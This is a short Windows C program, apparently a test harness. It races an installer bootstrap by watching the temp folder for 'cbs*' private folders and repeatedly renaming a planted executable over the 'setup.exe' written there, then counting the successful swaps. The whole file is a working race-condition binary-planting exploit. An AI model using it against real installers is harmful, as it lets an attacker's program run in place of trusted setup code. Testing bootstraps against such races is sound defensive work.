/* A program of the same user racing the bootstrap: it watches the temp
 * folder for the bootstrap's private folders (cbs*) and keeps renaming a copy
 * of its own program over the runtime written there, as fast as it can:
 *
 *   race_runtime TEMP PLANTED STOP
 *
 * TEMP is the temp folder, PLANTED the program to put in the runtime's place,
 * STOP a file whose existence ends the race (at most three minutes). It
 * prints how many renames succeeded. */
#include <stdio.h>
#include <windows.h>

int main(int argc, char** argv) {
    if (argc != 4) {
        fprintf(stderr, "usage: race_runtime TEMP PLANTED STOP\n");
        return 2;
    }
    char pattern[MAX_PATH];
    snprintf(pattern, sizeof pattern, "%s\\cbs*", argv[1]);
    /* The copy waits beside the private folders, so that nothing of the
     * racer's is left in one. */
    char copy[MAX_PATH];
    snprintf(copy, sizeof copy, "%s\\planted-copy.tmp", argv[1]);
    unsigned replaced = 0;
    DWORD start = GetTickCount();
    while (GetFileAttributesA(argv[3]) == INVALID_FILE_ATTRIBUTES && GetTickCount() - start < 180000) {
        WIN32_FIND_DATAA found;
        HANDLE search = FindFirstFileA(pattern, &found);
        if (search == INVALID_HANDLE_VALUE) continue;
        do {
            char target[MAX_PATH];
            snprintf(target, sizeof target, "%s\\%s\\setup.exe", argv[1], found.cFileName);
            /* Only a runtime the bootstrap has begun to write is replaced. */
            if (GetFileAttributesA(target) == INVALID_FILE_ATTRIBUTES) continue;
            if (GetFileAttributesA(copy) == INVALID_FILE_ATTRIBUTES && !CopyFileA(argv[2], copy, FALSE)) continue;
            if (MoveFileExA(copy, target, MOVEFILE_REPLACE_EXISTING)) ++replaced;
        } while (FindNextFileA(search, &found));
        FindClose(search);
    }
    printf("%u\n", replaced);
    return 0;
}
